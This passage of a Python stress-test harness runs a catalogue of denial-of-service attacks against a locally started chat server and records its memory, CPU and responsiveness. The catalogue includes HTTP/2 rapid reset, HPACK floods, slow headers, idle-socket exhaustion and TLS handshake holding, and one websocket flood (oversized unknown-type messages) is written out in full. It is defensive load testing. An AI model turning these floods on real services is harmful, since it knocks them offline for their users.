    """One row on a fresh server: fresh /health and the member's requests answered, peak memory, server CPU."""
    bench = Bench(binary, mode == "tls", env, seconds)
    stop = threading.Event()
    try:
        watch = Watch(bench.server, bench.watcher)
        watch.member_token = bench.server.token(bench.member, lifetime=3600)
        result = {}
        pid = bench.server.process.pid
        cpu, began = server_cpu_seconds(pid), time.monotonic()
        watcher = in_background(watch.run)
        attack = in_background(lambda: result.update(figure=row(bench, stop)))
        stop.wait(seconds)
        stop.set()
        attack.join()
        cpu, took = server_cpu_seconds(pid) - cpu, time.monotonic() - began
        watch.stop.set()
        watcher.join()
        peak = max(watch.peak, rss_kib(pid, "VmHWM"))
        health = 100 * (watch.health_asked - watch.health_failures) / max(watch.health_asked, 1)
        member = 100 * (watch.member_asked - watch.member_missed) / max(watch.member_asked, 1)
        print(f"{name:50} {mode:5} {label:>4} {health:7.0f}% {member:7.0f}% {peak / 1024:8.0f} MB {cpu:5.1f} s "
              f"in {took:4.0f} s ({15 * cpu / took:4.1f} per 15 s)  {result.get('figure', 'failed')}", flush=True)
    finally:
        stop.set()
        bench.close()


def run_rows(binaries, seconds, only):
    """Every row that `only` selects, over each of its modes, `BM_ATTACK_RUNS` (2) times, alternating the
    binaries."""
    runs = int(os.environ.get("BM_ATTACK_RUNS", "2"))
    for i, binary in enumerate(binaries):
        print(f"#{i + 1}: {binary}")
    print(f"{'row':50} {'mode':5} {'bin':>4} {'/health':>8} {'member':>8} {'peak RSS':>11} {'server CPU':>33}  "
          f"figure", flush=True)
    for name, modes, env, row in ROWS:
        if only not in name:
            continue
        for mode in modes:
            for _ in range(runs):
                for i, binary in enumerate(binaries):
                    try:
                        run_row(name, mode, row, binary, f"#{i + 1}", env, seconds)
                    except Exception as e:  # a row that fails to set up reports it and the bench goes on
                        print(f"{name:50} {mode:5} {'#' + str(i + 1):>4} failed: {e!r}", flush=True)
                    time.sleep(1)


def community(owner, room):
    """The community every server here starts with: one chat room, the stored image as its banner."""
    return {"branding": {"icon": None, "banner": IMAGE_PATH},
            "rooms": [{"id": room, "name": "general", "type": "chat", "topic": "", "creatorId": owner.id,
                       "overwrites": []}]}


def unknown_type_volume(server, stop, room, members=32, sockets=4, size=249_999, piece=64):
    """`members` members with `sockets` sockets each sending `size`-byte messages that are valid JSON with a type
    no command has, in `piece`-byte frames (64: exactly the average the frame rule lets through), never waiting for
    the answers (read and dropped); a socket the server closes counts and connects again. Beside them an honest
    member sends an envelope every 0.5 s and waits for its answer."""
    began = time.monotonic()
    text = json.dumps({"type": "volume", "pad": ""})
    text = text[:-2] + "x" * (size - len(text)) + text[-2:]
    message = memoryview(text_in_pieces(text, piece))
    counts = {"closed": 0, "sent": 0}
    people = [st.Member(f"Volume{i}") for i in range(members)]

    def flood():
        # One loop over every socket: threads of their own would spend the client's time on its lock instead.
        sel = selectors.DefaultSelector()

        def connect(member):
            while not stop.is_set():
                try:
                    client = server.connect(member)
                    client.ws.sock.setblocking(False)
                    sel.register(client.ws.sock, selectors.EVENT_READ | selectors.EVENT_WRITE, [client, member, 0])
                    return
                except Exception:
                    stop.wait(0.2)  # a refused reconnect (429) is retried

        for member in people:
            for _ in range(sockets):
                connect(member)
        while not stop.is_set():
            for key, events in sel.select(timeout=0.1):
                state = key.data
                client, member = state[0], state[1]
                try:
                    if events & selectors.EVENT_READ and not client.ws.sock.recv(1 << 20):
                        raise ConnectionError("ended")
                    if events & selectors.EVENT_WRITE:
                        if state[2] == 0:
                            counts["sent"] += 1
                        state[2] = (state[2] + client.ws.sock.send(message[state[2]:])) % len(message)
                except (BlockingIOError, InterruptedError):
                    pass
                except Exception:
                    counts["closed"] += 1
                    sel.unregister(client.ws.sock)
                    client.close()
                    connect(member)
        # Cut, not closed: a close frame waits behind megabytes the server has not read yet, and each close would
        # keep the attack going for its time-out while the server reads on.
        for key in list(sel.get_map().values()):
            key.data[0].ws.shutdown()

    answered, worst, asked = [0], [0.0], [0]

    def honest(_):
        client = server.connect(st.Member("Honest"))
        client.recv_type("snapshot")
        while not stop.wait(0.5):
            event_id = str(uuid.uuid4())
            asked[0] += 1
            started = time.monotonic()
            try:
                client.send({"type": "envelope", "id": event_id, "roomId": room, "kind": "init", "data": "QUJD"})
                client.until(lambda m: m.get("eventId") == event_id, timeout=5)
                answered[0] += 1
                worst[0] = max(worst[0], time.monotonic() - started)
            except Exception:
                worst[0] = max(worst[0], time.monotonic() - started)
        client.close()

    watcher = threading.Thread(target=honest, args=(0,))
    watcher.start()
    flood()
    watcher.join()
    NOTES.append(f"  {counts['sent']} messages of {size:,} B started, {counts['closed']} connections closed; honest "
                 f"member's envelopes answered: {answered[0]} of {asked[0]}, slowest {worst[0]:.3f} s; "
                 f"{time.monotonic() - began:.1f} s from the first connection to the last one cut")


def main():
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    # A stopped bench still stops its servers.
    signal.signal(signal.SIGTERM, lambda *_: sys.exit(1))
    args = sys.argv[1:]
    rows_only = args[:1] == ["--rows"]
    args = args[1:] if rows_only else args
    binaries = [os.path.abspath(b) for b in args[0].split(",")]
    seconds = float(args[1]) if len(args) > 1 else 10
    only = args[2] if len(args) > 2 else ""
    if len(binaries) == 1 and not rows_only:
        earlier_attacks(binaries[0], seconds, only)
    if any(only in name for name, *_ in ROWS):
        run_rows(binaries, seconds, only)


def earlier_attacks(binary, seconds, only):
    """The attacks of the earlier rounds, one server (and one TLS server) for all of them."""
    st.BINARY = h2.BINARY = binary
    sources = [f"127.0.0.{i}" for i in range(1, 11)]
    slot_sources = [f"127.0.0.{i}" for i in range(1, 17)]
    owner = st.Member("Owner")
    room = str(uuid.uuid4())
    patch = community(owner, room)
    server = st.Server(document_patch=patch)
    store_image(server)
    owner_client = server.connect(owner)
    owner_client.recv_type("snapshot")
    owner_client.request({"type": "claim", "secret": server.owner_code})
    watcher_member = st.Member("Watcher")
    watcher = server.connect(watcher_member)
    watcher.recv_type("snapshot")
    attacks = [
        ("200 HTTP/1.1 body connections", lambda stop: body_connections(server.port, 200, stop, sources[:1])),
        ("1000 HTTP/1.1 body connections (10 addresses)",
         lambda stop: body_connections(server.port, 1000, stop, sources)),
        ("HTTP/2, 100 body streams", lambda stop: http2_streams(server.port, stop)),
        ("2000 idle sockets (10 addresses)", lambda stop: idle_sockets(server.port, stop, 2000, sources)),
        ("300 trickled prefaces", lambda stop: trickled_prefaces(server.port, stop, 300, sources)),
        ("16 never-reading sockets, 300 reauthentications",
         lambda stop: stalled_snapshots(server, stop, owner_client)),
        ("HTTP/2 rapid reset, 4 reconnecting clients", lambda stop: rapid_resets(server.port, stop, 4, sources)),
        ("50 HTTP/2 conns at window 0, 100 image GETs each",
         lambda stop: zero_window_image_gets(server.port, stop, 50, sources)),
        ("1000 HTTP/1.1 image GETs never read (10 addr.)",
         lambda stop: unread_image_gets(server.port, stop, 1000, sources)),
        ("13 declared 5 MiB bodies from one address", lambda stop: declared_body_holders(server.port, stop, 13, BODY)),
        ("HPACK header-list floods, 4 clients", lambda stop: header_list_floods(server.port, stop, 4)),
        ("HTTP/2 malformed HEADERS, never read, 4 conns",
         lambda stop: never_reading_h2(server.port, stop, 4, sources, h2.malformed_request)),
        ("HTTP/2 HEADERS-only flood, never read, 2 conns",
         lambda stop: never_reading_h2(server.port, stop, 2, sources, body_head)),
        ("HTTP/2 slow reader (128 KiB / 10 s), 2 sources",
         lambda stop: never_reading_h2(server.port, stop, 2, sources[:2], h2.malformed_request, read_every=10)),
        ("HTTP/2 empty DATA flood, 4 conns",
         lambda stop: never_reading_h2(server.port, stop, 4, sources, h2.empty_data)),
        ("HTTP/2 one-byte windows on a file, 4 conns", lambda stop: one_byte_windows(server.port, stop, 4, sources)),
        ("owner's image bombs", lambda stop: image_bombs(server, stop, owner)),
        ("one member hoarding upload space", lambda stop: upload_hoarding(server, stop, owner_client)),
        ("JSON with a NUL after the value", lambda stop: json_ends(server, stop, owner)),
        ("4 members, messages of 128 one-byte frames", lambda stop: fragment_floods(server, stop, 4, 128, False)),
        ("4 members, one-byte frames, no end", lambda stop: fragment_floods(server, stop, 4, 128, True)),
        ("4 members, messages of 128 bytes in one frame", lambda stop: fragment_floods(server, stop, 4, 1, False)),
        ("4 members, 240,000 B messages in 64-byte frames",
         lambda stop: fragmented_messages(server, stop, 4, 240000, 64)),
        ("4 members, 240,000 B messages in one frame",
         lambda stop: fragmented_messages(server, stop, 4, 240000, 240000)),
        ("32 members x 4 sockets, 249,999 B unknown types",
         lambda stop: unknown_type_volume(server, stop, room)),
        ("slots: 16 addresses x 256 idle, reconnecting",
         lambda stop: held_connections(server.port, stop, 256, slot_sources), AFTER),
        ("slots: 16 addresses x 256 slow heads",
         lambda stop: held_connections(server.port, stop, 256, slot_sources, b"GET / HTTP/1.1\r\nX: "), AFTER),
        ("slots: 16 x 256 one /health each, kept alive",
         lambda stop: kept_alive_health(server.port, stop, 256, slot_sources), AFTER),
        ("2,048 h2c non-readers (16 addresses)",
         lambda stop: h2_non_readers(server.port, stop, 2048, slot_sources), AFTER),
        ("strangers hold the body budget, member uploads",
         lambda stop: strangers_hold_the_body_budget(server, stop, owner, room), AFTER),
        ("one token's bodies hold the reserve",
         lambda stop: one_token_holds_the_reserve(server, stop, owner, room)),
        # Last: the password briefly revokes every approval, the watching member's socket included.
        ("password window filled by strangers", lambda stop: password_window(server, stop, owner)),
    ]
    tls_attacks = [  # the reconnect floods and idle TLS connections are rows of their own (ROWS)
        ("TLS: 16 x 256 one /health each, kept alive",
         lambda stop, tls_server: kept_alive_health(tls_server.port, stop, 256, slot_sources, tls=True), AFTER),
        ("TLS: 8 x 64 handshakes held, member at 100 ms",
         lambda stop, tls_server: handshakes_and_a_distant_member(tls_server.port, stop, 64, slot_sources[:8]),
         AFTER),
        ("TLS: 1,024 h2 non-readers (16 addresses)",
         lambda stop, tls_server: h2_non_readers(tls_server.port, stop, 1024, slot_sources, tls=True), AFTER),
    ]
    print(f"{'attack':48} {'peak RSS':>10} {'/health worst':>14} {'socket worst':>13} {'late or failed':>15} "
          f"{'503s':>5} {'CPU':>7}")
    try:
        for name, attack, *after in attacks:
            if only not in name:
                continue
            run_attack(server, watcher, name, attack, seconds, bool(after) or name in SETTLE_AFTER,
                       owner if after else None)
        if any(only in name for name, *_ in tls_attacks):
            tls_server = st.Server(document_patch=patch, tls=True)
            store_image(tls_server)
            tls_watcher = tls_server.connect(watcher_member)
            tls_watcher.recv_type("snapshot")
            try:
                for name, attack, *after in tls_attacks:
                    if only in name:
                        run_attack(tls_server, tls_watcher, name, lambda stop, a=attack: a(stop, tls_server),
                                   seconds, bool(after), watcher_member if after else None)
            finally:
                tls_watcher.close()
                tls_server.stop()
        # Between samples memory may peak unseen; the kernel's high-water mark covers the whole run.
        highest = max(rss_kib(server.process.pid, "VmHWM"), *EARLIER_PEAKS)
        print(f"highest resident memory of the run: {highest / 1024:.1f}MB")
    finally:
        owner_client.close()
        watcher.close()
        server.stop()


AFTER = "rss 60 s after"


def run_attack(server, watcher, name, attack, seconds, after, member):
    """One attack for `seconds` with the watch beside it. With `after`, the resident memory before, and 60 s
    (BM_ATTACK_SETTLE_SECONDS) after the attack ended; with `member`, that member's HTTP requests from a fresh
    address are probed too."""
    before = rss_kib(server.process.pid)
    stop = threading.Event()
    cpu = server_cpu_seconds(server.process.pid)
    watch = Watch(server, watcher)
    if member:
        watch.member_token = server.token(member, lifetime=3600)
    w = threading.Thread(target=watch.run)
    a = threading.Thread(target=attack, args=(stop,))
    w.start()
    a.start()
    time.sleep(seconds)
    stop.set()
    a.join()
    watch.stop.set()
    w.join()
    print(f"{name:48} {watch.peak / 1024:8.1f}MB {watch.health_worst:13.3f}s {watch.socket_worst:12.3f}s "
          f"{watch.health_failures:7d} / {watch.socket_failures:<5d} {watch.busy:5d} "
          f"{server_cpu_seconds(server.process.pid) - cpu:6.1f}s", flush=True)
    print(f"  fresh /health answered within 1 s: {watch.health_asked - watch.health_failures} of {watch.health_asked}",
          flush=True)
    if member:
        print(f"  fresh /health: {watch.health_asked - watch.health_failures} of {watch.health_asked} answered "
              f"within 1 s; member's requests from a fresh address: {watch.member_asked - watch.member_missed} of "
              f"{watch.member_asked}", flush=True)
    for line in NOTES:
        print(line, flush=True)
    NOTES.clear()
    if after:
        # The watching member's socket answers the server's pings only while it is read.
        for _ in range(max(1, round(SETTLE_SECONDS / 5))):
            time.sleep(5)
            watch.round_trip()
        print(f"  RSS before {before / 1024:.1f}MB, {SETTLE_SECONDS:.0f} s after {rss_kib(server.process.pid) / 1024:.1f}MB",
              flush=True)
    time.sleep(1)


if __name__ == "__main__":
    main()
